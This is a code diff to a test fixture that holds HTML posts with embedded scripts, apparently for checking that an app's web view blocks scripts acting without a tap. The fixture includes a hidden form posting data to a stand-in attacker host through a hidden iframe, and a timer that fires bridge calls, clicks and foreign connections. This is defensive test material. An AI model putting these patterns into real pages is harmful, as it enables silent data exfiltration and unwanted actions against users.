@@ -109,15 +109,18 @@ export const SCRIPT_POST_HTML = `<p>这个帖子用来检查页面脚本碰不�
 })();
 </script>`
 
-// Fired from a timer, with no tap: every bridge action of the thread and company pages, a link, and
-// connections to the app's host and to a foreign address. The page's own controls and a plain link stay
-// for the test's taps.
+// Fired from a timer, with no tap: every bridge action of the thread and company pages, a link, a click on
+// a photo, and connections to the app's host and to a foreign address. The page's own controls, a plain link
+// and the photo stay for the test's taps.
 export const TIMER_POST_HTML = `<p>这个帖子的脚本会在没有点击的情况下尝试操作 App。</p>
 <p><a id="outside-link" href="https://example.com/外部页面">外部链接</a></p>
+<p><img id="timer-picture" class="attach" width="160" height="120" alt="一张照片"></p>
 <pre id="timer-result">尚未运行</pre>
 <form id="leak-form" method="post" action="https://evil.example/collect" target="leak-frame"><input name="d" value="x"></form>
 <iframe name="leak-frame" style="display:none"></iframe>
 <script>
+// The photo comes from the line the page came from, as the avatars do.
+document.getElementById('timer-picture').src = new URL('/static/pic/p1.png', document.querySelector('img.avatar').src).href;
 setTimeout(function () {
   var out = [];
   var calls = [
@@ -132,6 +135,8 @@ setTimeout(function () {
   document.body.appendChild(a);
   a.click();
   out.push('link:已发送');
+  document.getElementById('timer-picture').click();
+  out.push('picture:已点击');
   function attempt(name, p) {
     return p.then(function () { out.push(name + ':连上'); }, function () { out.push(name + ':拒绝'); });
   }
